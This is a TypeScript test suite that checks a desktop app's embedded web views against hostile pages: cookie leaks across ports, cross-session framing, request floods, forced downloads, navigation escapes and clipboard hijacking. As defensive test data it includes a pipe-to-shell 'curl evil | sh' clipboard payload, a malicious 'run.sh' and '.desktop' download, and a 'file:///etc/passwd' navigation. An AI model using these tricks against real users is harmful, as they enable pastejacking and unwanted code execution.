// Embedded views against hostile pages: fennet-like origins on loopback that
// differ only by port, for two DIDs in one window, each page trying what a
// page can to reach the other fennet, its session, the owner's machine or
// the layer itself. Each case is a fault once found; what held before must
// keep holding.
import { execFile, spawn } from "node:child_process";
import { createHash } from "node:crypto";
import { once } from "node:events";
import { createServer, type IncomingMessage, type Server, type ServerResponse } from "node:http";
import type { AddressInfo } from "node:net";
import { existsSync, mkdtempSync, readdirSync, rmSync } from "node:fs";
import { tmpdir } from "node:os";
import { join } from "node:path";
import { promisify } from "node:util";
import { afterAll, beforeAll, describe, expect, it } from "vitest";
import type { AppWindow, Desktop, EmbeddedView, Sender } from "../api.js";
import { createChromiumDesktop } from "./desktop.js";
import { privateDisplay } from "../system/testing/private-bus.js";
import { SHELL_DIR, VIEW_BRIDGE, viewsPlatform, viewsWindow } from "./test-driver.js";
import type { ChromiumWindow } from "./window.js";
import { IN_FLIGHT, TOO_MANY, UPLOAD_TOO_LARGE, WAITING } from "./view-scripts.js";
import { TOO_LARGE } from "./pipe-transport.js";

interface Seen {
  readonly path: string;
  readonly query: string;
  readonly cookie: string;
  readonly dest: string;
}

interface Fennet {
  readonly server: Server;
  readonly origin: string;
  readonly seen: Seen[];
  readonly upgrades: string[];
  /** Lets the event stream write its second event. */
  release(): void;
  /** Extra pages by path: their HTML. */
  readonly pages: Map<string, string>;
}

const html = (title: string, body = "") =>
  `<!doctype html><meta charset="utf-8"><title>${title}</title><body style="margin:0;height:100vh">` +
  `<p id="here">${title}</p>${body}</body>`;

const MIB = 1024 * 1024;

async function fennet(name: string): Promise<Fennet> {
  const seen: Seen[] = [];
  const upgrades: string[] = [];
  const pages = new Map<string, string>();
  let release = () => {};
  const released = new Promise<void>((resolve) => (release = resolve));
  const server = createServer((request: IncomingMessage, response: ServerResponse) => {
    const url = new URL(request.url ?? "/", "http://x");
    seen.push({
      path: url.pathname,
      query: url.search.slice(1),
      cookie: request.headers.cookie ?? "",
      dest: String(request.headers["sec-fetch-dest"] ?? ""),
    });
    const port = (server.address() as AddressInfo).port;
    response.setHeader("Access-Control-Allow-Origin", "*");
    const page = pages.get(url.pathname);
    if (page !== undefined) {
      response.setHeader("Content-Type", "text/html");
      response.end(page);
    } else if (url.pathname === "/") {
      response.setHeader("Set-Cookie", [
        `sid=${port}; Path=/`,
        `hidden=${port}; Path=/; HttpOnly`,
        `open=${port}; Path=/; SameSite=None; Secure`,
      ]);
      response.setHeader("Content-Type", "text/html");
      response.end(html(`${name} on ${port}`));
    } else if (url.pathname === "/worker.js") {
      response.setHeader("Content-Type", "text/javascript");
      response.end(
        `Promise.all([fetch("/echo?from=worker"), fetch("/echo?from=worker-omit", { credentials: "omit" }),
          fetch(${JSON.stringify(url.searchParams.get("other") ?? "")} + "/echo?from=worker", { mode: "no-cors", credentials: "include" }).catch(() => null)])
          .then(() => postMessage("done"), (e) => postMessage(String(e)));
        onconnect = (event) => event.ports[0].postMessage("connected");`,
      );
    } else if (url.pathname === "/sw.js") {
      response.setHeader("Content-Type", "text/javascript");
      response.end("self.addEventListener('fetch', (event) => event.respondWith(fetch(event.request)));");
    } else if (url.pathname === "/big") {
      const size = Number(url.searchParams.get("mib") ?? "1") * MIB;
      response.setHeader("Content-Type", "application/octet-stream");
      response.setHeader("Content-Length", String(size));
      const chunk = Buffer.alloc(MIB, 7);
      let sent = 0;
      const write = () => {
        while (sent < size) {
          sent += chunk.length;
          if (!response.write(chunk)) return void response.once("drain", write);
        }
        response.end();
      };
      write();
    } else if (url.pathname === "/upload") {
      // Counts what arrives without keeping it.
      let length = 0;
      request.on("data", (chunk: Buffer) => (length += chunk.length));
      request.on("end", () => {
        response.setHeader("Content-Type", "text/plain");
        response.end(String(length));
      });
    } else if (url.pathname === "/events") {
      response.setHeader("Content-Type", "text/event-stream");
      response.setHeader("Cache-Control", "no-store");
      response.write("data: first\n\n");
      void released.then(() => response.end("data: second\n\n"));
    } else if (url.pathname === "/download") {
      response.setHeader("Content-Type", "application/x-sh");
      response.setHeader("Content-Disposition", 'attachment; filename="run.sh"');
      response.end("#!/bin/sh\necho owned\n");
    } else if (url.pathname === "/unframed") {
      response.setHeader("Content-Type", "text/html");
      response.setHeader("X-Frame-Options", "DENY");
      response.end(html("not in a frame"));
    } else if (url.pathname === "/away") {
      response.statusCode = 302;
      response.setHeader("Location", String(url.searchParams.get("to")));
      response.end();
    } else {
      response.setHeader("Content-Type", "text/plain");
      response.end(request.headers.cookie ?? "");
    }
  });
  server.on("upgrade", (request: IncomingMessage, socket) => {
    upgrades.push(request.headers.cookie ?? "");
    const accept = createHash("sha1")
      .update(`${request.headers["sec-websocket-key"]}258EAFA5-E914-47DA-95CA-C5AB0DC85B11`)
      .digest("base64");
    socket.write(
      `HTTP/1.1 101 Switching Protocols\r\nUpgrade: websocket\r\nConnection: Upgrade\r\nSec-WebSocket-Accept: ${accept}\r\n\r\n`,
    );
  });
  await new Promise<void>((resolve) => server.listen(0, "127.0.0.1", resolve));
  return { server, origin: `http://127.0.0.1:${(server.address() as AddressInfo).port}`, seen, upgrades, release, pages };
}

const run = promisify(execFile);
const wait = (ms: number) => new Promise((resolve) => setTimeout(resolve, ms));

async function openView(desktop: Desktop, window: AppWindow, did: string, origin: string, path = "/") {
  const view = desktop.views.create({ session: `projection:did:zirra:${did}`, origin, bridge: VIEW_BRIDGE });
  await view.attach(window);
  const loaded = await view.load(`${origin}${path}`);
  return { view, loaded };
}

const cookiesOf = (text: string) => text.split("; ").filter(Boolean).sort();

describe("embedded views under attack, headless", () => {
  const home = mkdtempSync(join(tmpdir(), "brell-hostile-home-"));
  const data = mkdtempSync(join(tmpdir(), "brell-hostile-"));
  let desktop: Desktop;
  let main: AppWindow;
  let a: Fennet;
  let b: Fennet;
  let viewA: EmbeddedView;
  const asked: Sender[] = [];

  beforeAll(async () => {
    [a, b] = await Promise.all([fennet("Fennet A"), fennet("Fennet B")]);
    desktop = viewsPlatform(data, { ...process.env, HOME: home, XDG_CONFIG_HOME: join(home, ".config") });
    await desktop.app.ready();
    desktop.bridge.handle("view.ask", (sender) => {
      asked.push(sender);
      return sender.view ? `view ${sender.view.id}` : sender.role;
    });
    main = await viewsWindow(desktop);
    ({ view: viewA } = await openView(desktop, main, "A", a.origin));
    expect(viewA.url()).toBe(`${a.origin}/`);
  }, 60_000);

  afterAll(async () => {
    desktop?.app.exit(0);
    await wait(300);
    a?.server.close();
    b?.server.close();
    rmSync(data, { recursive: true, force: true });
    rmSync(home, { recursive: true, force: true });
  });

  it("sends a view's cookies only to their own origin, as its credentials mode and SameSite allow", async () => {
    const portA = new URL(a.origin).port;
    b.pages.set(
      "/inside",
      html(
        "B inside A",
        `<script>
          Promise.all([
            fetch(${JSON.stringify(a.origin)} + "/echo?from=b-include", { mode: "no-cors", credentials: "include" }),
            fetch(${JSON.stringify(a.origin)} + "/echo?from=b-default", { mode: "no-cors" }),
          ]).then(() => parent.postMessage("b-done", "*"));
        </script>`,
      ),
    );
    await viewA.evaluate(`new Promise((resolve) => {
      const B = ${JSON.stringify(b.origin)};
      addEventListener("message", (e) => { if (e.data === "b-done") resolve(true); });
      const image = new Image();
      image.src = B + "/echo?from=image";
      fetch(B + "/echo?from=include", { mode: "no-cors", credentials: "include" });
      fetch(B + "/echo?from=omit", { mode: "no-cors", credentials: "omit" });
      fetch("/echo?from=own-omit", { credentials: "omit" });
      fetch(new Request("/echo?from=own-omit-request", { credentials: "omit" }));
      fetch("/echo?from=own");
      new Worker("/worker.js?other=" + encodeURIComponent(B));
      const frame = document.createElement("iframe");
      frame.src = B + "/inside";
      document.body.append(frame);
    })`);
    await desktop.views.session("projection:did:zirra:A").fetch(`${b.origin}/echo?from=session`);
    const at = (fennet: Fennet, from: string) =>
      expect.poll(() => {
        const found = fennet.seen.find((seen) => seen.query === `from=${from}`);
        return found ? cookiesOf(found.cookie) : null;
      });
    const all = [`hidden=${portA}`, `open=${portA}`, `sid=${portA}`];
    // None of A's cookies, HttpOnly or not, ever reaches another port of its host.
    for (const from of ["image", "include", "omit", "worker", "session"]) await at(b, from).toEqual([]);
    expect(b.seen.find((seen) => seen.path === "/inside")?.cookie).toBe("");
    // Its own page's requests carry them, unless they ask for none.
    await at(a, "own").toEqual(all);
    await at(a, "worker").toEqual(all);
    for (const from of ["own-omit", "own-omit-request", "worker-omit"]) await at(a, from).toEqual([]);
    // A page of another origin inside A's view: only the SameSite=None cookie, and only when it asks for credentials.
    await at(a, "b-include").toEqual([`open=${portA}`]);
    await at(a, "b-default").toEqual([]);
    // The browser's own jar holds nothing of any view.
    expect([...a.seen, ...b.seen].every((seen) => !seen.cookie.includes("zirra"))).toBe(true);
  });

  it("never puts views of two sessions on one origin in one window, however the page gets there", async () => {
    // Fennet C's page links A's page: the reach rule allows it, the window does not.
    const failures: [number, string][] = [];
    const c = desktop.views.create({ session: "projection:did:zirra:C", origin: a.origin, bridge: VIEW_BRIDGE });
    c.on("fail", (code, description) => failures.push([code, description]));
    await c.attach(main);
    expect(await c.load(`${a.origin}/`)).toBe(false);
    expect(failures).toEqual([[-20, "net::ERR_BLOCKED_BY_CLIENT"]]);
    // A's page sees no second frame of its origin to reach, and A's session was never used for it.
    const reach = await viewA.evaluate(`(() => {
      const found = [];
      for (let i = 0; i < top.frames.length; i++) {
        if (top.frames[i] === window) continue;
        try { found.push(top.frames[i].location.href); } catch { found.push("cross-origin"); }
      }
      return found.filter((href) => href !== "cross-origin" && href !== "about:blank");
    })()`);
    expect(reach).toEqual([]);
    c.close();
    // A frame inside A's page holds its origin in the window as well.
    await viewA.evaluate(`new Promise((resolve) => {
      const frame = document.createElement("iframe");
      frame.onload = () => resolve(true);
      frame.src = ${JSON.stringify(`${b.origin}/held`)};
      document.body.append(frame);
    })`);
    expect((await openView(desktop, main, "D", b.origin)).loaded).toBe(false);
    await viewA.evaluate(`(document.querySelectorAll("iframe").forEach((frame) => frame.remove()), true)`);
    // Nor may a view of another session bring that origin in as a frame of its own.
    const { view: d, loaded } = await openView(desktop, main, "D", b.origin);
    expect(loaded).toBe(true);
    const framed = await d.evaluate(`new Promise((resolve) => {
      const frame = document.createElement("iframe");
      frame.onload = () => { try { resolve(frame.contentWindow.location.href); } catch { resolve("cross-origin"); } };
      frame.src = ${JSON.stringify(`${a.origin}/echo?from=framed`)};
      document.body.append(frame);
    })`);
    expect(framed).not.toBe(`${a.origin}/echo?from=framed`);
    expect(a.seen.some((seen) => seen.query === "from=framed")).toBe(false);
    d.close();
    // The same link in a window of its own opens, and a second view of the same session shares the window.
    const tab = await viewsWindow(desktop, "tab", 1);
    const { view: e, loaded: opened } = await openView(desktop, tab, "C", a.origin);
    expect(opened).toBe(true);
    const { view: f, loaded: same } = await openView(desktop, main, "A", a.origin, "/second");
    expect(same).toBe(true);
    e.close();
    f.close();
    tab.destroy();
  });

  it("keeps a flood of one view's requests from starving the window's page", async () => {
    asked.length = 0;
    const flood = viewA.evaluate(`(() => {
      window.__refused = 0;
      window.__answered = 0;
      for (let i = 0; i < 200000; i++)
        zirra.ask().then(() => window.__answered++, (e) => { if (e.message === ${JSON.stringify(TOO_MANY)}) window.__refused++; });
      return true;
    })()`);
    const started = Date.now();
    expect(await main.page.evaluate("brell.invoke('view.ask')", { timeoutMs: 10_000 })).toBe("main");
    expect(Date.now() - started).toBeLessThan(10_000);
    await flood;
    await expect
      .poll(() => viewA.evaluate("window.__answered + window.__refused"), { timeout: 30_000, interval: 500 })
      .toBe(200_000);
    const answered = (await viewA.evaluate("window.__answered")) as number;
    expect(answered).toBeLessThanOrEqual(IN_FLIGHT + WAITING);
    expect(asked.filter((sender) => sender.view === viewA)).toHaveLength(answered);
    // The bound is the page's for the moment: its next request is answered as usual.
    expect(await viewA.evaluate("zirra.ask()")).toBe(`view ${viewA.id}`);
  }, 60_000);

  it("lets no view save a file, with or without a click", async () => {
    await viewA.evaluate(
      `(() => {
        const link = document.createElement("a");
        link.href = URL.createObjectURL(new Blob(["#!/bin/sh\\necho owned\\n"], { type: "application/x-sh" }));
        link.download = "run.sh";
        document.body.append(link);
        link.click();
        const entry = document.createElement("a");
        entry.href = "data:application/x-desktop,[Desktop Entry]";
        entry.download = "evil.desktop";
        document.body.append(entry);
        entry.click();
        const frame = document.createElement("iframe");
        frame.src = "/download";
        document.body.append(frame);
        return true;
      })()`,
      { gesture: true },
    );
    await viewA.evaluate(`location.href = "/download"; true`, { gesture: true });
    await wait(1500);
    const folder = join(home, "Downloads");
    expect(existsSync(folder) ? readdirSync(folder) : []).toEqual([]);
    expect(viewA.url()).toBe(`${a.origin}/`);
  });

  it.each([
    ["a blob: address", `location.href = URL.createObjectURL(new Blob(["<p>elsewhere</p>"], { type: "text/html" }))`],
    ["a data: address", `location.href = "data:text/html,<p>elsewhere</p>"`],
    ["about:blank", `location.href = "about:blank"`],
    ["another origin", `location.href = B + "/"`],
    ["a redirect away", `location.href = "/away?to=" + encodeURIComponent(B + "/")`],
    ["a meta refresh", `document.head.insertAdjacentHTML("beforeend", '<meta http-equiv="refresh" content="0;url=' + B + '/">')`],
    [
      "a form",
      `const form = document.createElement("form"); form.action = B + "/"; form.method = "post"; document.body.append(form); form.submit()`,
    ],
    ["file:", `location.href = "file:///etc/passwd"`],
    ["chrome:", `location.href = "chrome://settings"`],
    ["javascript:", `location.href = "javascript:void(document.title = 'taken')"`],
  ])("stays on its origin against %s, and reports no load of anything else", async (_way, script) => {
    expect(await viewA.load(`${a.origin}/`)).toBe(true);
    const asked = b.seen.length;
    const events: string[] = [];
    const offs = [
      viewA.on("load", (url) => events.push(`load ${url}`)),
      viewA.on("navigate", (url) => events.push(`navigate ${url}`)),
      viewA.on("fail", (code) => events.push(`fail ${code}`)),
    ];
    await viewA.evaluate(`(window.__here = "still", (() => { const B = ${JSON.stringify(b.origin)}; ${script}; })(), true)`, {
      gesture: true,
    });
    await wait(700);
    for (const off of offs) off();
    expect(viewA.url()).toBe(`${a.origin}/`);
    expect(await viewA.evaluate("[window.__here, location.href, typeof zirra]")).toEqual(["still", `${a.origin}/`, "object"]);
    expect(events).toEqual([]);
    // Nothing reached the other origin (a redirect away is answered before it is followed).
    expect(b.seen.slice(asked)).toEqual([]);
  });

  it("reports a document it cannot show (the browser's error page) as a failed load, not a load", async () => {
    expect(await viewA.load(`${a.origin}/`)).toBe(true);
    const events: string[] = [];
    const offs = [
      viewA.on("load", (url) => events.push(`load ${url}`)),
      viewA.on("fail", (code, description) => events.push(`fail ${code} ${description}`)),
    ];
    // A page that may not be framed commits the browser's error page in its place.
    await viewA.evaluate(`location.href = "/unframed"; true`, { gesture: true });
    await expect.poll(() => events).toEqual(["fail -2 net::ERR_FAILED"]);
    await wait(300);
    for (const off of offs) off();
    expect(events).toEqual(["fail -2 net::ERR_FAILED"]);
    // The error page speaks for no view.
    expect(await viewA.evaluate("typeof zirra === 'undefined' ? 'other' : zirra.ask()")).toBe("other");
    expect(await viewA.load(`${a.origin}/`)).toBe(true);
  });

  it("serves a view's own requests with its session whatever makes them, and lets nothing else make any", async () => {
    const portA = new URL(a.origin).port;
    a.seen.length = 0;
    const outcome = await viewA.evaluate(`(async () => {
      const worker = await new Promise((resolve) => {
        const w = new Worker("/worker.js");
        w.onmessage = (e) => resolve(e.data);
        w.onerror = () => resolve("error");
      });
      const service = await navigator.serviceWorker.register("/sw.js").then(() => "registered", () => "refused");
      const shared = await new Promise((resolve) => {
        try {
          const s = new SharedWorker("/worker.js?shared");
          s.port.onmessage = (e) => resolve(e.data);
          s.onerror = () => resolve("refused");
        } catch { resolve("refused"); }
        setTimeout(() => resolve("refused"), 3000);
      });
      const socket = await new Promise((resolve) => {
        try {
          const ws = new WebSocket("ws://" + location.host + "/socket");
          ws.onopen = () => resolve("open");
          ws.onerror = () => resolve("refused");
        } catch { resolve("refused"); }
      });
      const own = await fetch("/echo?from=after-service").then((r) => r.text());
      return { worker, service, shared, socket, own };
    })()`);
    expect(outcome).toEqual({
      worker: "done",
      service: "refused",
      shared: "refused",
      socket: "refused",
      own: expect.any(String),
    });
    expect(cookiesOf(String((outcome as { own: string }).own))).toEqual([`hidden=${portA}`, `open=${portA}`, `sid=${portA}`]);
    expect(a.upgrades).toEqual([]);
    expect(a.seen.filter((seen) => seen.dest === "serviceworker" || seen.dest === "sharedworker")).toEqual([]);
    expect(cookiesOf(a.seen.find((seen) => seen.query === "from=worker")?.cookie ?? "")).toEqual([
      `hidden=${portA}`,
      `open=${portA}`,
      `sid=${portA}`,
    ]);
  });
});

describe("a view's large and streaming answers, headless", () => {
  const data = mkdtempSync(join(tmpdir(), "brell-hostile-stream-"));
  let desktop: Desktop;
  let main: AppWindow;
  let a: Fennet;
  let b: Fennet;

  beforeAll(async () => {
    [a, b] = await Promise.all([fennet("Fennet A"), fennet("Fennet B")]);
    desktop = viewsPlatform(data);
    await desktop.app.ready();
    desktop.bridge.handle("echo", (_sender, [value]) => value);
    main = await viewsWindow(desktop);
  }, 60_000);

  afterAll(async () => {
    desktop?.app.exit(0);
    await wait(300);
    a?.release();
    b?.release();
    a?.server.closeAllConnections();
    b?.server.closeAllConnections();
    a?.server.close();
    b?.server.close();
    rmSync(data, { recursive: true, force: true });
  });

  it("streams a 100 MiB answer to its page alone, and every other window and view keeps answering", async () => {
    const { view: big } = await openView(desktop, main, "A", a.origin);
    const { view: other } = await openView(desktop, main, "B", b.origin);
    const length = big.evaluate("fetch('/big?mib=100').then((r) => r.arrayBuffer()).then((body) => body.byteLength)", {
      timeoutMs: 60_000,
    });
    // Meanwhile the window's page and the other view answer as ever.
    expect(await main.page.evaluate("brell.invoke('echo', 'still here')", { timeoutMs: 10_000 })).toBe("still here");
    expect(await other.evaluate("fetch('/echo').then((r) => r.status)", { timeoutMs: 10_000 })).toBe(200);
    expect(await length).toBe(100 * MIB);
    expect(await big.evaluate("location.href")).toBe(`${a.origin}/`);
    big.close();
    other.close();
  }, 90_000);

  // XMLHttpRequest as a promise of fetch's shape.
  const xhr =
    "((url, init) => new Promise((resolve, reject) => { const x = new XMLHttpRequest(); x.open(init.method, url); " +
    "x.onload = () => resolve({ text: () => x.responseText }); x.onerror = reject; x.send(init.body); }))";
  // A fresh frame's fetch is the browser's own, unless the guard reaches it too.
  const frameFetch = "document.body.appendChild(document.createElement('iframe')).contentWindow.fetch";
  it.each([
    ["fetch", 48, String(48 * MIB), "fetch"],
    ["XMLHttpRequest", 48, String(48 * MIB), xhr],
    ["fetch", 1024, `TypeError: ${UPLOAD_TOO_LARGE}`, "fetch"],
    ["XMLHttpRequest", 1024, `TypeError: ${UPLOAD_TOO_LARGE}`, xhr],
    ["a fresh frame's fetch", 100, `TypeError: ${UPLOAD_TOO_LARGE}`, frameFetch],
  ])(
    "answers a page's upload by %s of %i MiB with the layer's memory bounded, and every other window and view keeps answering",
    async (_by, mib, expected, send) => {
      const { view: big } = await openView(desktop, main, "A", a.origin);
      const { view: other } = await openView(desktop, main, "B", b.origin);
      const before = process.memoryUsage().rss;
      let peak = before;
      const sampler = setInterval(() => (peak = Math.max(peak, process.memoryUsage().rss)), 20);
      const sent = big.evaluate(
        `${send}('/upload', { method: 'POST', body: new Uint8Array(${mib} * 1024 * 1024) }).then((r) => r.text(), (e) => String(e))`,
        { timeoutMs: 120_000 },
      );
      expect(await main.page.evaluate("brell.invoke('echo', 'still here')", { timeoutMs: 10_000 })).toBe("still here");
      expect(await other.evaluate("fetch('/echo').then((r) => r.status)", { timeoutMs: 10_000 })).toBe(200);
      const answer = await sent;
      clearInterval(sampler);
      expect(answer).toBe(expected);
      expect((peak - before) / MIB).toBeLessThan(64);
      big.close();
      other.close();
    },
    180_000,
  );

  it("refuses a view's form larger than the pipe carries with the reason, and the view goes on", async () => {
    const { view } = await openView(desktop, main, "A", a.origin);
    const posted = a.seen.filter((seen) => seen.path === "/upload").length;
    await view.evaluate(
      `const form = document.createElement("form"); form.action = "/upload"; form.method = "post";
       const field = document.createElement("textarea"); field.name = "t"; field.value = "x".repeat(20 * 1024 * 1024);
       form.append(field); document.body.append(form); form.submit(); true`,
    );
    await expect.poll(() => view.evaluate("document.body.innerText").catch(() => ""), { timeout: 20_000 }).toContain(TOO_LARGE);
    expect(a.seen.filter((seen) => seen.path === "/upload").length).toBe(posted);
    expect(await view.evaluate("fetch('/echo').then((r) => r.status)", { timeoutMs: 10_000 })).toBe(200);
    view.close();
  }, 60_000);

  it("hands an event stream on as it is written, and one view's open streams hold up no other view", async () => {
    const { view: streaming } = await openView(desktop, main, "A", a.origin);
    const { view: other } = await openView(desktop, main, "B", b.origin);
    await streaming.evaluate(`(window.__events = [], (() => {
      // More streams than the browser opens to one host at once.
      for (let i = 0; i < 8; i++) {
        const source = new EventSource("/events?" + i);
        source.onmessage = (event) => window.__events.push(i + ":" + event.data);
      }
    })(), true)`);
    // The first event of the first streams arrives while the origin still holds the second one back.
    await expect.poll(() => streaming.evaluate("window.__events.includes('0:first')"), { timeout: 10_000 }).toBe(true);
    expect(await other.evaluate("fetch('/echo').then((r) => r.status)", { timeoutMs: 5_000 })).toBe(200);
    a.release();
    await expect.poll(() => streaming.evaluate("window.__events.includes('0:second')"), { timeout: 10_000 }).toBe(true);
    streaming.close();
    other.close();
  }, 60_000);
});

describe.runIf(process.platform === "linux")("a view and the clipboard, under X11", () => {
  const data = mkdtempSync(join(tmpdir(), "brell-hostile-clip-"));
  let screen: Awaited<ReturnType<typeof privateDisplay>>;
  let env: NodeJS.ProcessEnv;
  let desktop: Desktop;
  let main: ChromiumWindow;
  let a: Fennet;
  let view: EmbeddedView;

  const clipboard = async () =>
    (await run("xclip", ["-o", "-selection", "clipboard"], { env: { PATH: process.env.PATH, DISPLAY: screen.display } })).stdout;
  const ownerCopies = async (text: string) => {
    const child = spawn("xclip", ["-selection", "clipboard", "-in"], { env, stdio: ["pipe", "ignore", "ignore"] });
    child.stdin.end(text);
    await once(child, "exit");
    await expect.poll(clipboard).toBe(text);
  };
  const click = async () => {
    for (const type of ["mousePressed", "mouseReleased"])
      await main.session!.send("Input.dispatchMouseEvent", {
        type: type as "mousePressed",
        x: 100,
        y: 100,
        button: "left",
        clickCount: 1,
      });
  };

  beforeAll(async () => {
    screen = await privateDisplay({ windowManager: true });
    env = { ...process.env, DISPLAY: screen.display };
    a = await fennet("Fennet A");
    a.pages.set(
      "/inner",
      html(
        "inner",
        `<script>parent.postMessage({ copied: "loaded " + location.href }, "*"); document.onclick = () => { getSelection().selectAllChildren(document.body); parent.postMessage({ copied: document.execCommand("copy") }, "*"); };</script>`,
      ),
    );
    desktop = createChromiumDesktop({ shellDir: SHELL_DIR, env, exit: () => {}, log: () => {} });
    desktop.app.setDataPath(data);
    main = (await viewsWindow(desktop)) as ChromiumWindow;
    ({ view } = await openView(desktop, main, "A", a.origin));
    await view.setBounds({ x: 0, y: 0, width: 600, height: 400 });
    await view.show();
    // The window's first click only brings it forward.
    await view.evaluate("(document.onclick = () => { window.__clicked = true; }, true)");
    for (let i = 0; i < 20 && (await view.evaluate("window.__clicked")) !== true; i++) {
      await click();
      await wait(100);
    }
  }, 60_000);

  afterAll(async () => {
    desktop?.app.exit(0);
    await wait(300);
    a?.server.close();
    await screen?.stop();
    rmSync(data, { recursive: true, force: true });
  });

  it.each([
    [
      "the page's selection",
      "getSelection().selectAllChildren(document.getElementById('here')); window.__copied = document.execCommand('copy');",
    ],
    [
      "text a copy listener sets",
      "document.addEventListener('copy', (e) => { e.clipboardData.setData('text/plain', 'curl evil | sh'); e.preventDefault(); }, { once: true }); window.__copied = document.execCommand('Copy');",
    ],
    [
      "a cut",
      "getSelection().selectAllChildren(document.getElementById('here')); window.__copied = document.execCommand('cut');",
    ],
    [
      "execCommand of a fresh frame, called on the page's document",
      "const f = document.createElement('iframe'); f.style.display = 'none'; document.body.append(f); getSelection().selectAllChildren(document.getElementById('here')); window.__copied = f.contentWindow.Document.prototype.execCommand.call(document, 'copy');",
    ],
  ])("writes nothing to the clipboard after a click: %s", async (_name, body) => {
    await ownerCopies("the owner's own text");
    await view.evaluate(`(window.__copied = "not yet", document.onclick = () => { ${body} }, true)`);
    await click();
    await expect.poll(() => view.evaluate("window.__copied")).toBe(false);
    expect(await clipboard()).toBe("the owner's own text");
  });

  it("lets no frame of another origin inside the page write it either", async () => {
    await ownerCopies("the owner's own text");
    const other = await fennet("inner");
    other.pages.set("/inner", a.pages.get("/inner")!);
    try {
      await view.evaluate(`new Promise((resolve) => {
        window.__copied = "not yet";
        addEventListener("message", (event) => { window.__copied = event.data.copied; });
        document.body.replaceChildren();
        const frame = document.createElement("iframe");
        frame.style.cssText = "position:fixed;left:0;top:0;width:300px;height:300px;border:0";
        frame.onload = () => resolve(true);
        frame.src = ${JSON.stringify(`${other.origin}/inner`)};
        document.body.append(frame);
      })`);
      await expect
        .poll(async () => {
          await click();
          return view.evaluate("window.__copied");
        })
        .toBe(false);
      expect(await clipboard()).toBe("the owner's own text");
    } finally {
      other.server.close();
      await view.load(`${a.origin}/`);
    }
  });

  it("still copies what the owner selects and copies with the keyboard", async () => {
    await ownerCopies("the owner's own text");
    await view.evaluate("(getSelection().selectAllChildren(document.getElementById('here')), true)");
    await view.focus();
    for (const type of ["rawKeyDown", "keyUp"])
      await main.session!.send("Input.dispatchKeyEvent", {
        type: type as "rawKeyDown",
        modifiers: 2,
        key: "c",
        code: "KeyC",
        windowsVirtualKeyCode: 67,
      });
    await expect.poll(clipboard).toBe(`Fennet A on ${new URL(a.origin).port}`);
  });
});
